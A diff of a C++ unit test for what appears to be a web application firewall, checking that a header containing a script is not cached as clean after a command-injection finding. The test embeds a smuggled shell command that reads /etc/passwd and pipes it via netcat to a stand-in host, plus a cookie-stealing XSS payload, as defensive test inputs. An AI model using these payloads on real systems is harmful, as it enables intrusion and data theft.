@@ -7,6 +7,7 @@
 #include "application/body_formats.h"
 #include "application/clean_text_cache.h"
 #include "application/fakes.h"
+#include "common/url.h"
 
 namespace quarn::application {
 namespace {
@@ -229,6 +230,29 @@ TEST(CleanHeaderTexts, RemembersCleanValuesOnly) {
   h.config.SemanticPolicies = policies;
   PrecomputeSemanticConfig(h.config);
   EXPECT_FALSE(h.config.cleanHeaderTexts);
+}
+
+// Once a request holds a command injection (200), later texts are judged only by analyzers that
+// could outscore it. A header judged that way is not known clean: the next request must still
+// find the script in it.
+TEST(CleanHeaderTexts, HeaderJudgedAboveAFindingIsNotRemembered) {
+  testing::Harness h;
+  PrecomputeSemanticConfig(h.config);
+  const std::string script = "<script>alert(document.cookie)</script>";
+  auto attack = testing::Get("/run?host=" + common::QueryEscape("127.0.0.1; cat /etc/passwd | nc evil.example 4444"));
+  attack.Headers["X-Note"] = {script};
+  auto first = Analyze({}, attack, h.config);
+  EXPECT_EQ(first.Action, "block");
+  EXPECT_EQ(first.Categories, std::vector<std::string>{"RCE"});
+  EXPECT_EQ(first.MatchSource, "query:host");
+  EXPECT_FALSE(h.config.cleanHeaderTexts->Contains(script));
+
+  auto plain = testing::Get("/products?id=12");
+  plain.Headers["X-Note"] = {script};
+  auto second = Analyze({}, plain, h.config);
+  EXPECT_EQ(second.Action, "block");
+  EXPECT_EQ(second.Categories, std::vector<std::string>{"XSS"});
+  EXPECT_EQ(second.MatchSource, "header:X-Note");
 }
 
 }  // namespace
